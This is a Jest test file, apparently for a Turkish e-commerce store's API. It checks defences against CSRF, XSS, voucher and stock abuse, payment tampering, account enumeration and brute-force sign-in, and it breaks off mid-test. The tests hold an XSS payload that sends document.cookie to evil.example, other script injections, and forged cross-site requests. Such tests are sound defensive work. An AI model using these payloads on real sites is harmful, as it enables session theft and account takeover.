/** @jest-environment node */
// Attacks on the store, each tried first, and what the store does instead.
import crypto from 'node:crypto';
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { cartLoadedMessage } from '../PushMessages';
import { SPIN_TURNS_PER_ADDRESS } from '../StorePages';
import { ANSWER_SHAPES } from './support/answerShapes';
import { DEMO_EMAIL, DEMO_PASSWORD, StoreHarness, type Shopper } from './support/StoreHarness';

type Json = Record<string, unknown>;

let store: StoreHarness;

// The variable is still unset if the very first start fails, hence the optional call. Only the
// harness assigned last is stopped here, so a test that starts a second one must stop the first
// itself.
afterEach(() => store?.stop());

/**
 * Each test gets its own server and database, because the tests change limits, sessions and rows
 * that would disturb one another. The demo password stays the same; only the options vary.
 */
const start = async (options: Parameters<StoreHarness['start']>[1] = {}) => {
  store = await new StoreHarness().start(DEMO_PASSWORD, options);
  return store;
};

const nobody: Shopper = { session: '', email: '' };
/**
 * A function rather than a constant, since the harness behind it is replaced by every start.
 */
const db = () => store.server.store;

/**
 * The password is left empty, so an account entered with this form would be entered on the e-mail
 * alone.
 */
const social = (email: string) =>
  JSON.stringify({ first_name: 'Eve', last_name: '', telephone: '', country_id: '', email, dob: '', password: '', user_type: 'guest', social_login: 'yes', is_seller: '0', city: '', postcode: '', company: '', confirm: '', fax: '', address_1: '', address_2: '' });
const signup = (email: string, password = 'pass1234') =>
  JSON.stringify({ title: '', first_name: 'Yeni', last_name: 'Üye', email, mobile_number: '', country_code: '+90', dob: '', password, social_login: 'No' });
/**
 * The amount is text with at least one decimal: 200 is sent as "200.0", 199.5 as "199.5".
 */
const paymentInfo = (code: string, due: number) =>
  JSON.stringify({ payment_method_name: '', payment_method_code: code, transaction_id: '', amount: Number.isInteger(due) ? due.toFixed(1) : String(due), status: 'approved' });
/**
 * The quantity replaces that of the line instead of adding to it: a bag holding 2 that is updated
 * with 40 ends at 40.
 */
const line = (productId: string, quantity: number) => JSON.stringify({ cart_products: [{ product_id: productId, quantity, id_product_attribute: '0' }] });

/** A product without options, in stock, priced at least `minKurus` a piece. */
function product(minKurus = 0): string {
  // The lowest matching id is taken, so the same minimum gives the same product throughout a test.
  // The special price counts before the normal one, as the shopper pays that. Stock above 50
  // leaves room for the 40 pieces one test asks for, and a minimum of 1 lets single pieces be
  // added.
  const row = db().get(
    `SELECT p.id FROM products p WHERE p.quantity > 50 AND COALESCE(p.special, p.price) >= ? AND p.minimum = 1
     AND NOT EXISTS (SELECT 1 FROM options o WHERE o.product_id = p.id) ORDER BY p.id LIMIT 1`,
    minKurus,
  );
  if (!row) throw new Error('no such product in the seed');
  return String(row.id);
}

/**
 * Checks its own success, so a failed registration shows here and not as a puzzling error later in
 * the test. The session returned is already signed in.
 */
async function signUp(email: string, password = 'pass1234'): Promise<Shopper> {
  const a = await store.call('appRegisterUser', { signup: signup(email, password), session_data: '' });
  expect(a.json.status).toBe('success');
  return { session: String(a.json.session_data), email };
}

/**
 * Checkout has to come first: it sets the shipping method and gives the total that the payment
 * info must state. The answer is returned unchecked, so the caller has to look at its status.
 */
async function order(shopper: Shopper, method = 'pickup'): Promise<Json> {
  const checkout = (await store.call('appCheckout', { id_billing_address: '', id_shipping_address: '', shipping_method: method }, shopper)).json;
  return (await store.call('appCreateOrder', { payment_info: paymentInfo('cod', Number(checkout.total_cost)), order_message: '' }, shopper)).json;
}

/**
 * Fields in `over` are spread last and win over the defaults, so a caller names only what differs.
 * The returned id is the one checkout takes for billing and shipping.
 */
async function addAddress(shopper: Shopper, over: Json = {}): Promise<string> {
  const a = await store.call('appAddAddress', {
    user_email: shopper.email,
    shipping_address: JSON.stringify({
      firstname: 'Ayşe', lastname: 'Kaya', company: '', mobile_no: '5551112233', address_1: 'Gizli Sok. 7', address_2: '',
      city: 'Kadıköy', postcode: '34710', country: '1', state: '6', alias: '', ...over,
    }),
  }, shopper);
  expect(a.json.shipping_address_response).toMatchObject({ status: 'success' });
  return String(a.json.id_shipping_address);
}

describe('social sign-in', () => {
  test('is refused and hidden by default, so an e-mail alone enters no account', async () => {
    await start();
    // A password-less account (made by a guest checkout's e-mail or an earlier social sign-in).
    db().run("INSERT INTO customers(email, firstname, lastname, mobile_number, country_code, password_hash, is_guest, social, created) VALUES ('kurban@example.com', 'K', 'U', '', '', NULL, 0, 1, '2026-01-01')");
    // Status alone would not be enough: the session and the customer id must be empty too, or the
    // error answer would still hand over an account.
    const attack = await store.call('appSocialLogin', { login: social('kurban@example.com') });
    expect(attack.json).toMatchObject({ status: 'error', session_data: '', login_user: { customer_id: '' } });
    // Nor is an e-mail claimed before its owner signs up.
    expect((await store.call('appSocialLogin', { login: social('henuz-yok@example.com') })).json.status).toBe('error');
    // `signUp` expects success, so this call proves that the refused attempt above left no account
    // holding the e-mail.
    await signUp('henuz-yok@example.com');
    const config = (await store.call('appGetConfig', { timestamp: '' })).json;
    expect(config.social_login_configurations).toEqual({ is_enabled: '0' });
  });

  test('works when the setting turns it on', async () => {
    await start({ socialLogin: true });
    // The e-mail is unknown to the store, so with the setting on the same form also creates the
    // account.
    const a = await store.call('appSocialLogin', { login: social('acik@example.com') });
    expect(a.json.status).toBe('success');
    expect((await store.call('appGetConfig', { timestamp: '' })).json.social_login_configurations).toEqual({ is_enabled: '1' });
  });
});

describe('requests of other origins', () => {
  const form = (operation: string, fields: Record<string, string>, headers: Record<string, string>) =>
    store.raw(`${store.base}index.php?route=webservices/api&method=${operation}&iso_code=tr-tr`, new URLSearchParams(fields).toString(), {
      'content-type': 'application/x-www-form-urlencoded', ...headers,
    });
  const address = JSON.stringify({
    firstname: 'Eve', lastname: 'Saldırgan', company: '', mobile_no: '5551112233', address_1: 'Tuzak Sok. 1', address_2: '',
    city: 'Kadıköy', postcode: '34710', country: '1', state: '6', alias: '',
  });

  test('a form auto-submitted by a page of another site or port cannot use the session cookie', async () => {
    await start();
    const victim = await store.signIn();
    const cookie = `OCSESSID=${victim.session}; PHPSESSID=${victim.session}; default=${victim.session}`;
    const addresses = () => db().get("SELECT COUNT(*) AS n FROM addresses WHERE address_1 = 'Tuzak Sok. 1'")?.n;
    const port = Number(new URL(store.base).port);
    const otherPort = `http://127.0.0.1:${port + 1}`;
    const senders: Record<string, string>[] = [
      { origin: 'https://evil.example', 'sec-fetch-site': 'cross-site' },
      { origin: otherPort, 'sec-fetch-site': 'same-site' },
      { origin: otherPort },
      { origin: 'null', 'sec-fetch-site': 'cross-site' },
      { 'sec-fetch-site': 'same-site' },
    ];
    for (const headers of senders) {
      // The attacker binds a fingerprint id of their choosing to the victim's account, and adds an address.
      const bind = await form('appMapEmailWithUUID', { email_id: DEMO_EMAIL, unique_id: 'attacker-device', status: '1' }, { cookie, ...headers });
      expect([headers, bind.json]).toEqual([headers, expect.objectContaining({ status: 'error', message: expect.stringContaining('başka bir siteden') })]);
      await form('appAddAddress', { user_email: DEMO_EMAIL, shipping_address: address }, { cookie, ...headers });
    }
    expect(db().get('SELECT COUNT(*) AS n FROM device_logins')?.n).toBe(0);
    expect(addresses()).toBe(0);
    // So the chosen id hands out no session.
    expect((await store.call('appLoginViaEmail', { unique_id: 'attacker-device', email_id: DEMO_EMAIL })).json).toMatchObject({ status: 'error', session_data: '' });
  });

  test('the apps keep working: session in the form (devices), or the cookie from the store’s own origin', async () => {
    await start();
    const customer = await store.signIn();
    const cookie = `OCSESSID=${customer.session}`;
    const own = new URL(store.base);
    const bind = (unique: string, fields: Record<string, string>, headers: Record<string, string>) =>
      form('appMapEmailWithUUID', { email_id: DEMO_EMAIL, unique_id: unique, status: '1', ...fields }, headers);
    const cases: [string, Record<string, string>, Record<string, string>][] = [
      ['a device: no Origin, the session in the form', { session_data: customer.session }, {}],
      ['the web app: its own origin, cookie and form', { session_data: customer.session }, { cookie, origin: own.origin, 'sec-fetch-site': 'same-origin' }],
      ['a store page in the app: its own origin, the cookie alone', {}, { cookie, origin: own.origin, 'sec-fetch-site': 'same-origin' }],
      ['the store reached under another name', {}, { cookie, origin: `http://localhost:${own.port}`, host: `localhost:${own.port}` }],
    ];
    for (const [about, fields, headers] of cases) {
      expect([about, (await bind(about, fields, headers)).json.status]).toEqual([about, 'success']);
    }
    expect(db().get('SELECT COUNT(*) AS n FROM device_logins')?.n).toBe(cases.length);
  });
});

describe('store HTML on the app’s origin', () => {
  const STEAL = `<img src="x" onerror="fetch('https://evil.example/?'+document.cookie+localStorage.length)">`;

  test('product and information pages keep the formatting of store HTML, never its scripts', async () => {
    await start();
    db().run('UPDATE products SET description_tr = ? WHERE id = 30', `<p>Güzel <b>bir</b> ürün</p>${STEAL}<script>alert(1)</script><a href="javascript:alert(2)">tıkla</a>`);
    db().run('UPDATE information SET body_tr = ? WHERE id = 1', `<h2>Hakkımızda</h2>${STEAL}<iframe src="https://evil.example/"></iframe><svg onload="alert(3)"></svg>`);
    for (const path of ['index.php?route=product/product&product_id=30', 'index.php?route=information/information&information_id=1']) {
      const page = await store.raw(`${store.base}${path}`, '', {}, 'GET');
      expect(page.status).toBe(200);
      expect(page.text).not.toMatch(/onerror|onload|javascript:|<iframe|<svg|alert/i);
      expect(page.text).not.toContain('evil.example');
      expect(page.text).toMatch(/<p>Güzel <b>bir<\/b> ürün<\/p>|<h2>Hakkımızda<\/h2>/);
    }
  });

  test('every answer carries the content policy: own scripts only, framed only by the store, no type guessing', async () => {
    await start();
    const visitor = await store.add(nobody, product(), 1);
    const answers = [
      await store.raw(`${store.base}index.php?route=product/product&product_id=30`, '', {}, 'GET'),
      await store.raw(`${store.base}index.php?route=information/information&information_id=1`, '', {}, 'GET'),
      await store.raw(`${store.base}/index.php?route=webservices/api&method=appSpinWin&version=1.8`, '', {}, 'GET'),
      await store.raw(`${store.base}index.php?route=webservices/api&method=appGetPaymentMethods`, `session_data=${visitor.session}`, { 'content-type': 'application/x-www-form-urlencoded' }),
      await store.raw(`${store.base}`, '', {}, 'GET'),
      await store.call('appGetCartDetails', {}, visitor),
    ];
    for (const a of answers) {
      expect(a.headers['content-security-policy']).toBe("script-src 'self'; frame-ancestors 'self'");
      expect(a.headers['x-content-type-options']).toBe('nosniff');
    }
    // The wheel's page runs its script from the store's own origin.
    const wheel = answers[2].text;
    expect(wheel).not.toMatch(/<script>/);
    const src = /<script src="([^"]+)"><\/script>/.exec(wheel)?.[1] ?? '';
    expect(src.startsWith('/index.php?')).toBe(true);
    const script = await store.raw(`${store.base}${src.slice(1)}`, '', {}, 'GET');
    expect([script.status, script.contentType]).toEqual([200, 'text/javascript; charset=utf-8']);
    expect(script.text).toContain('is_wheel_used');
  });
});

describe('stock', () => {
  /** A product with one option of several values, `stock` in stock, and two of its combinations. */
  function optionProduct(stock: number): { id: string; lines: { id: string; selected_value_id: string }[][]; combinations: string[] } {
    const row = db().get(
      `SELECT p.id, o.id AS option_id FROM products p JOIN options o ON o.product_id = p.id
       WHERE p.allow_out_of_stock = 0 AND p.minimum = 1 AND (SELECT COUNT(*) FROM options x WHERE x.product_id = p.id) = 1
       AND (SELECT COUNT(*) FROM option_values v WHERE v.option_id = o.id) >= 2 ORDER BY p.id LIMIT 1`,
    );
    if (!row) throw new Error('no such product in the seed');
    db().run('UPDATE products SET quantity = ? WHERE id = ?', stock, row.id);
    const values = db().all('SELECT id FROM option_values WHERE option_id = ? ORDER BY sort LIMIT 2', row.option_id);
    return {
      id: String(row.id),
      lines: values.map((v) => [{ id: String(row.option_id), selected_value_id: String(v.id) }]),
      combinations: values.map((v) => String(v.id)),
    };
  }
  const bagLines = async (s: Shopper) =>
    ((await store.call('appGetCartDetails', {}, s)).json.products as Json[]).map((p) => [p.product_id, p.id_product_attribute, p.quantity, p.stock]);

  test('two option lines of 12 with 12 in stock do not make one order of 24', async () => {
    await start();
    const p = optionProduct(24);
    let customer = await store.add(await store.signIn(), p.id, 12, p.lines[0]);
    customer = await store.add(customer, p.id, 12, p.lines[1]);
    await addAddress(customer);
    // Others bought meanwhile: each line alone is within the stock, the two together are not.
    db().run('UPDATE products SET quantity = 12 WHERE id = ?', p.id);
    expect(await bagLines(customer)).toEqual([[p.id, p.combinations[0], '12', false], [p.id, p.combinations[1], '12', false]]);
    expect(await order(customer)).toMatchObject({ status: 'error', message: expect.stringContaining('yalnızca 12 adet') });
    expect(db().get('SELECT quantity FROM products WHERE id = ?', p.id)?.quantity).toBe(12);
    expect(db().get('SELECT COUNT(*) AS n FROM orders')?.n).toBe(0);
  });

  test('signing in brings the visitor’s bag along only as far as the stock allows', async () => {
    await start();
    const p = optionProduct(12);
    const plain = product();
    const customer = await store.add(await store.signIn(), p.id, 12, p.lines[0]);
    await addAddress(customer);
    const visitor = await store.add(await store.add(nobody, p.id, 12, p.lines[1]), plain, 2);
    const signedIn = await store.call('appLogin', { email: DEMO_EMAIL, password: DEMO_PASSWORD, session_data: visitor.session }, visitor);
    expect(signedIn.json).toMatchObject({ status: 'success', message: expect.stringContaining('stoka göre azaltıldı') });
    const merged = { session: String(signedIn.json.session_data), email: DEMO_EMAIL };
    expect(await bagLines(merged)).toEqual([[p.id, p.combinations[0], '12', true], [plain, '0', '2', true]]);
    expect((await order(merged)).status).toBe('success');
    expect(db().get('SELECT quantity FROM products WHERE id = ?', p.id)?.quantity).toBe(0);
  });
});

describe('shared bag links', () => {
  test("a recipient's guest checkout stays out of the sharer's reach", async () => {
    await start();
    const plain = product();
    const sharer = await store.add(nobody, plain, 2);
    const cartId = String((await store.call('appGetCartDetails', {}, sharer)).json.cart_id);
    const link = `${store.base}index.php?route=checkout/cart&cart_id=${cartId}`;
    // The recipient opens the link and checks out as a guest.
    const resolved = (await store.call('appHandleDeepLink', { full_url_of_page: link })).json;
    expect(resolved).toMatchObject({ status: 'success', click_target: 'cart' });
    const adopted = String(resolved.target_id);
    expect(adopted).not.toBe(sharer.session);
    const copy = (await store.call('appGetCartDetails', {}, { session: adopted, email: '' })).json;
    expect((copy.products as Json[]).map((p) => [p.product_id, p.quantity])).toEqual([[plain, '2']]);
    const guest = await store.call('appGuestRegistration', { email: 'alici@example.com' }, { session: adopted, email: 'alici@example.com' });
    expect(guest.json.status).toBe('success');
    const recipient = { session: String(guest.json.session_data), email: 'alici@example.com' };
    expect(recipient.session).not.toBe(adopted);
    await addAddress(recipient);
    expect((await order(recipient, 'standard')).status).toBe('success');

    // The sharer's session, and the adopted one, reach none of it.
    for (const session of [sharer.session, adopted]) {
      const as = { session, email: 'alici@example.com' };
      expect((await store.call('appGetCustomerAddress', {}, as)).json.shipping_address ?? []).toEqual([]);
      expect((await store.call('appGetOrders', { page: '1' }, as)).json).toMatchObject({ status: 'error', order_history: [] });
    }
    // The sharer keeps their own bag.
    const own = (await store.call('appGetCartDetails', {}, sharer)).json;
    expect((own.cart as Json).total_cart_items).toBe(2);
    // The page behind the link lists products only, and offers the app.
    const page = await store.raw(link, '', {}, 'GET');
    expect(page.text).toContain('2 ×');
    expect(page.text).not.toContain('Gizli Sok');
    expect(page.text).toContain(`href="${store.base}?route=checkout/cart&amp;cart_id=${cartId}"`);
  });
});

describe('the wheel', () => {
  // The wheel learns who is turning from the session cookie alone; without a session no cookie is
  // sent and the turn is anonymous.
  const spin = (session = '') =>
    store.raw(`${store.base}index.php?route=webservices/spin`, 'iso_code=tr-tr', {
      'content-type': 'application/x-www-form-urlencoded', ...(session ? { cookie: `OCSESSID=${session}` } : {}),
    });

  test('many fresh sessions from one client get a few turns a day, not a voucher each', async () => {
    await start();
    const before = Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n);
    // Each bag may turn once: a client that makes itself a new one for every turn.
    const turns = [];
    for (let i = 0; i < 20; i++) turns.push((await spin((await store.add(nobody, product(), 1)).session)).json);
    turns.push(...await Promise.all(Array.from({ length: 5 }, () => spin().then((a) => a.json))));
    const taken = turns.filter((t) => Number(t.segment) >= 0);
    expect(taken).toHaveLength(SPIN_TURNS_PER_ADDRESS);
    for (const t of turns.slice(SPIN_TURNS_PER_ADDRESS)) expect(t).toMatchObject({ segment: -1, code: '', message: expect.stringContaining('bu bağlantıdan') });
    expect(Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n)).toBeLessThanOrEqual(before + SPIN_TURNS_PER_ADDRESS);
  });

  test('a first visit spins: it gets a session and a bag, and a won voucher serves that bag', async () => {
    await start();
    const first = await spin();
    expect(first.json.segment).toBeGreaterThanOrEqual(0);
    const visitor: Shopper = { session: String(first.json.session_data), email: '' };
    expect(visitor.session).toMatch(/^[a-f0-9]{32}$/);
    // The same bag turns once a day; so does a customer, whose turns count the bags that became theirs.
    expect((await spin(visitor.session)).json).toMatchObject({ segment: -1, session_data: '', message: expect.stringContaining('bugün') });
    expect((await store.call('appGetCartDetails', {}, visitor)).json).toMatchObject({ status: 'success', cart_id: expect.stringMatching(/^[a-f0-9]{32}$/) });
    const customer = await store.signIn(visitor);
    expect((await spin(customer.session)).json).toMatchObject({ segment: -1, message: expect.stringContaining('bugün') });
    // A prize as such a turn makes it: bound to the new bag, and it goes along at sign-in.
    const other = await spin();
    const owner = `s:${String(other.json.session_data)}`;
    db().run("INSERT INTO vouchers VALUES ('CARKILK', 'Çark', 'Wheel', NULL, 5000, 30000, '2099-01-01', 1, ?, 10000, 0)", owner);
    const newcomer = await store.add({ session: String(other.json.session_data), email: '' }, product(40000), 1);
    expect(newcomer.session).toBe(String(other.json.session_data));
    const applied = await store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'CARKILK' }, newcomer);
    expect(applied.json).toMatchObject({ status: 'success', vouchers: [expect.objectContaining({ id: 'CARKILK', value: '-50,00 TL' })] });
  });

  test('a won voucher serves only its own bag, from a minimum, with a ceiling', async () => {
    await start();
    const cheap = product();
    // Amounts are in kuruş, so this product costs at least 400 TL a piece.
    const dear = product(40000);
    const winner = await store.add(nobody, cheap, 1);
    const other = await store.add(nobody, dear, 1);
    // A prize as the wheel makes it: the biggest percentage, bound to the winner's bag.
    db().run("INSERT INTO spin_turns VALUES (?, '2026-01-01')", `s:${winner.session}`);
    // Owners are written as "s:" and the session id, the form bag lines use as well. The row gives
    // 15 %, asks for 30000 kuruş (300 TL) in the bag and stops at 10000 kuruş (100 TL).
    db().run("INSERT INTO vouchers VALUES ('CARKTEST', 'Çark', 'Wheel', 15, NULL, 30000, '2099-01-01', 1, ?, 10000, 0)", `s:${winner.session}`);
    const apply = (s: Shopper) => store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'CARKTEST' }, s);
    // One dear product already passes the 300 TL minimum, so this refusal comes from the voucher
    // being bound to another bag.
    expect((await apply(other)).json.status).toBe('error');
    const small = db().get('SELECT COALESCE(special, price) AS p FROM products WHERE id = ?', cheap);
    // The product is picked without a price limit and might reach the minimum by itself; then
    // there is nothing to refuse and the check is skipped.
    if (Number(small?.p) < 30000) expect((await apply(winner)).json.status).toBe('error');
    // Enough in the bag: 15 % of it, but never more than 100 TL.
    await store.call('appUpdateCartQuantity', { user_type: '', request_type: 'update_product', cart_products: line(cheap, 1) }, winner);
    // Five pieces at 400 TL or more make at least 2000 TL. 15 % of that is 300 TL, well over the
    // ceiling, so the discount below must be exactly 100 TL.
    await store.add(winner, dear, 5);
    const applied = (await apply(winner)).json;
    expect(applied.status).toBe('success');
    expect(applied.vouchers).toEqual([expect.objectContaining({ id: 'CARKTEST', value: '-100,00 TL' })]);
    // Signing in takes the prize along to the customer's bag.
    const customer = await store.signIn(winner);
    const bag = (await store.call('appGetCartDetails', {}, customer)).json;
    expect(bag.vouchers).toEqual([expect.objectContaining({ id: 'CARKTEST' })]);
  });
});

describe('the card payment page', () => {
  // Signs in with 2 pieces in the bag and checks out to an address in Berlin. The checkout call is
  // needed before the card page is opened, because the page request names neither address nor
  // shipping method and relies on what was stored.
  async function abroad(): Promise<Shopper> {
    const customer = await store.add(await store.signIn(), product(), 2);
    const id = await addAddress(customer, {
      mobile_no: '4915112345678', address_1: 'Torstraße 1', city: 'Berlin', postcode: '10119', country: '2',
      state: String(db().get("SELECT id FROM regions WHERE name = 'Berlin'")?.id),
    });
    await store.call('appCheckout', { id_billing_address: id, id_shipping_address: id, shipping_method: 'international' }, customer);
    return customer;
  }

  // Opens the card page as the app does, with a form post, and takes the token out of its hidden
  // field. Each opening stands for the bag as it is at that moment. A page without a token fails
  // here, before any payment is tried.
  async function openPage(customer: Shopper): Promise<string> {
    const url = `${store.base}index.php?route=webservices/api&method=appGetPaymentMethods&version=1.8&iso_code=tr-tr&id_currency=TRY&session_data=${customer.session}`;
    const page = await store.raw(url, `session_data=${customer.session}&email=${encodeURIComponent(customer.email)}`, { 'content-type': 'application/x-www-form-urlencoded' });
    const token = /name="token" value="([a-z0-9]+)"/.exec(page.text)?.[1] ?? '';
    expect(token).not.toBe('');
    return token;
  }

  // Only the token and the card fields are sent, with no amount and no session, so the store
  // itself has to know from the token whose bag is paid and how much is due.
  const pay = (token: string) =>
    store.raw(`${store.base}index.php?route=webservices/payment`, new URLSearchParams({
      token, action: 'pay', card_name: 'Deniz Yılmaz', card_number: '4111 1111 1111 1111', card_expiry: '12/40', card_cvc: '123',
    }).toString(), { 'content-type': 'application/x-www-form-urlencoded' });

  test('refuses a bag changed after the page opened, and charges what it showed', async () => {
    await start();
    const customer = await abroad();
    const token = await openPage(customer);
    const plain = String(((await store.call('appGetCartDetails', {}, customer)).json.products as Json[])[0].product_id);
    // The bag goes from 2 to 40 pieces while the first token is still open, so paying with it
    // would no longer match the total the shopper saw.
    expect((await store.call('appUpdateCartQuantity', { user_type: '', request_type: 'update_product', cart_products: line(plain, 40) }, customer)).json.status).toBe('success');
    const refused = await pay(token);
    // A refusal is a page with status 200, while a payment that goes through redirects with 303.
    expect(refused.status).toBe(200);
    expect(refused.text).toContain('sepetiniz değişti');
    // The refusal has to come before an order is written, not undo one afterwards.
    expect(db().get('SELECT COUNT(*) AS n FROM orders')?.n).toBe(0);

    // Back to what a new page shows: that is paid.
    const again = await openPage(customer);
    const paid = await pay(again);
    expect(paid.status).toBe(303);
    const placed = db().get('SELECT snapshot FROM orders');
    // The snapshot kept with the order must hold the 40 pieces the second page showed, not the 2
    // of the first.
    expect((JSON.parse(String(placed?.snapshot)) as { lines: { quantity: number }[] }).lines[0].quantity).toBe(40);
  });

  test('one comment limit for the in-app order and the card page, refused in the store’s words', async () => {
    await start();
    const limit = 'x'.repeat(1999) + '\r\n';
    const cases: [string, string, string][] = [
      ['tr-tr', 'x'.repeat(100_000), 'Sipariş notu en fazla 2000 karakter olabilir.'],
      ['en-gb', 'x'.repeat(2001), 'The order comment may be at most 2000 characters long.'],
    ];
    // In the app: the order is refused, and nothing is kept.
    const customer = await store.add(await store.signIn(), product(), 2);
    await addAddress(customer);
    for (const [iso, comment, refusal] of cases) {
      const due = Number((await store.call('appCheckout', { id_billing_address: '', id_shipping_address: '', shipping_method: 'pickup' }, { ...customer, iso })).json.total_cost);
      const a = await store.call('appCreateOrder', { payment_info: paymentInfo('cod', due), order_message: comment }, { ...customer, iso });
      expect(a.json).toMatchObject({ status: 'error', message: refusal, order_id: 0 });
    }
    expect(db().get('SELECT COUNT(*) AS n FROM orders')?.n).toBe(0);
    // The card page refuses the same comments, and takes one at the limit (a CR LF line break counts once).
    const abroadCustomer = await abroad();
    for (const [iso, comment, refusal] of [...cases, ['tr-tr', limit, '']]) {
      const url = `${store.base}index.php?route=webservices/api&method=appGetPaymentMethods&version=1.8&iso_code=${iso}&id_currency=TRY`;
      const body = new URLSearchParams({ session_data: abroadCustomer.session, email: abroadCustomer.email, order_message: comment, iso_code: iso }).toString();
      const page = await store.raw(url, body, { 'content-type': 'application/x-www-form-urlencoded' });
      const token = /name="token" value="([a-z0-9]+)"/.exec(page.text)?.[1] ?? '';
      expect([iso, token !== '', refusal === '' || page.text.includes(refusal)]).toEqual([iso, refusal === '', true]);
    }
    expect(db().get('SELECT comment FROM payment_tokens')?.comment).toBe(limit);
  });

  test('the completion page shows only the shopper’s own order', async () => {
    await start();
    const customer = await abroad();
    const paid = await pay(await openPage(customer));
    // The redirect is followed by hand and without a cookie, so the address itself has to carry
    // what opens the page.
    const done = await store.raw(paid.location, '', {}, 'GET');
    expect(done.text).toContain('Siparişiniz tamamlandı');
    const orderId = new URL(paid.location).searchParams.get('order_id');
    // An order number that does not exist, a real one without a key, and a real one with a wrong
    // key. All three must answer alike, so the answer does not tell which order numbers exist.
    const stranger = [
      `${store.base}siparis/tamamlandi?order_id=99999`,
      `${store.base}siparis/tamamlandi?order_id=${orderId}`,
      `${store.base}siparis/tamamlandi?order_id=${orderId}&key=${'0'.repeat(32)}`,
    ];
    for (const url of stranger) {
      const page = await store.raw(url, '', {}, 'GET');
      expect([page.status, page.text.includes('tamamlandı')]).toEqual([404, false]);
    }
    // The shopper's own session cookie also shows it.
    const own = await store.raw(`${store.base}siparis/tamamlandi?order_id=${orderId}`, '', { cookie: `OCSESSID=${customer.session}` }, 'GET');
    expect(own.text).toContain('Siparişiniz tamamlandı');
  });
});

describe('sign-in', () => {
  test('hashes off the main thread: a bag read answers while wrong-password sign-ins run', async () => {
    // The limits are raised far above the 24 attempts, all from one address, so that none is
    // turned away by the throttle instead of doing its hashing.
    await start({ throttle: { perEmail: 1000, perAddress: 1000 } });
    const visitor = await store.add(nobody, product(), 1);
    const finished: string[] = [];
    const signIns = Array.from({ length: 24 }, (_, i) =>
      store.call('appLogin', { email: `yok${i}@example.com`, password: 'wrong-one' }).then((a) => {
        expect(a.json.status).toBe('error');
        finished.push('sign-in');
      }));
    // Sent after all the sign-ins, so it would finish last if requests had to wait for one
    // another's hashing.
    const read = store.call('appGetCartDetails', {}, visitor).then(() => finished.push('bag'));
    await Promise.all([...signIns, read]);
    // With hashing on the only thread the read waits behind every sign-in queued before it.
    expect(finished.indexOf('bag')).toBeLessThan(12);
  });

  test('spends the same hashing work on an unknown e-mail as on a wrong password', async () => {
    await start();
    // The spy still runs the real function and sees the calls because the server runs in this same
    // process.
    const spy = jest.spyOn(crypto, 'scrypt');
    try {
      for (const email of [DEMO_EMAIL, 'kimse@example.com', '']) {
        spy.mockClear();
        expect((await store.call('appLogin', { email, password: 'wrong-one' })).json.status).toBe('error');
        // Exactly one call, for the password given, with a 16-byte salt and a 32-byte result. A
        // missing call for an unknown or empty e-mail would answer sooner and so reveal which
        // accounts exist.
        expect(spy.mock.calls.map((c) => [c[0], (c[1] as Buffer).length, c[2]])).toEqual([['wrong-one', 16, 32]]);
      }
    } finally {
      // Without this the spy would stay in place for the tests that follow.
      spy.mockRestore();
    }
  });

  test('slows repeated failures per e-mail, and per client address', async () => {
    // Small limits keep the test short: 3 failures per e-mail, 6 per address and a first wait of
    // 300 ms.
    await start({ throttle: { perEmail: 3, perAddress: 6, firstWaitMs: 300 } });
    const login = (email: string, password: string) => store.call('appLogin', { email, password });
    for (let i = 0; i < 3; i++) expect((await login(DEMO_EMAIL, 'wrong-one')).json.message).toBe('E-posta adresi veya şifre hatalı.');
    // Locked now, even for the right password.
    expect((await login(DEMO_EMAIL, DEMO_PASSWORD)).json).toMatchObject({ status: 'error', message: expect.stringContaining('Çok fazla') });
    // 350 ms is just past the first wait of 300 ms, so the lock has run out.
    await new Promise((r) => setTimeout(r, 350));
    expect((await login(DEMO_EMAIL, DEMO_PASSWORD)).json.status).toBe('success');
    // Many e-mails from one address: the address is slowed too.
    for (let i = 0; i < 3; i++) await login(`tahmin${i}@example.com`, 'wrong-one');
    // The 3 failures on the demo account and the 3 just made reach the limit of 6 for the address.
    // This e-mail has no failure of its own, and the successful sign-in between them must not have
    // cleared the address's count.
    expect((await login('tahmin9@example.com', 'wrong-one')).json.message).toContain('Çok fazla');
    // A burst at one account: attempts in flight count.
    const burst = await Promise.all(Array.from({ length: 10 }, () => login('patlama@example.com', 'x')));
    expect(burst.filter((a) => String(a.json.message).includes('Çok fazla')).length).toBeGreaterThan(0);
  });
});

describe('sessions', () => {
  test('end after the idle time, taking an anonymous bag with them', async () => {
    await start({ sessionIdleDays: 30 });
    const customer = await store.signIn();
    const visitor = await store.add(nobody, product(), 1);
    // One day more than the 30 allowed.
    const longAgo = new Date(Date.now() - 31 * 86_400_000).toISOString();
    // There is no WHERE clause, so the customer's session and the visitor's both become too old.
    db().run('UPDATE sessions SET seen = ?', longAgo);
    expect((await store.call('appGetOrders', { page: '1' }, customer)).json.status).toBe('error');
    expect(((await store.call('appGetCartDetails', {}, visitor)).json.cart as Json).total_cart_items).toBe(0);
    // The rows must be gone, not just ignored: the two requests above have to delete the sessions
    // they found ended.
    expect(db().get('SELECT COUNT(*) AS n FROM sessions WHERE id IN (?, ?)', customer.session, visitor.session)?.n).toBe(0);
  });

  test('ended sessions nobody comes back with are swept at start', async () => {
    await start();
    const visitor = await store.add(nobody, product(), 1);
    // The server runs with its default idle time, which has to be shorter than these 31 days for
    // the sweep to take the session.
    db().run('UPDATE sessions SET seen = ?', new Date(Date.now() - 31 * 86_400_000).toISOString());
    await store.stop(false);
    // Assigned to `store`, so the cleanup after the test stops this server. It opens the directory
    // the first one left, which is why that was stopped without removing it.
    store = await new StoreHarness(store.dir).start();
    // Checked before any request is made, so only the start itself can have removed the rows.
    expect(db().get('SELECT COUNT(*) AS n FROM sessions')?.n).toBe(0);
    expect(db().get('SELECT COUNT(*) AS n FROM cart_items WHERE owner = ?', `s:${visitor.session}`)?.n).toBe(0);
  });

  test('"last seen" is written at most once a minute, inside the request', async () => {
    await start();
    const customer = await store.signIn();
    const seen = () => String(db().get('SELECT seen FROM sessions WHERE id = ?', customer.session)?.seen);
    const first = seen();
    // This request falls within a minute of the sign-in, so it must leave the stored time as it
    // is; a write on every read would be wasted work.
    await store.call('appGetCartDetails', {}, customer);
    expect(seen()).toBe(first);
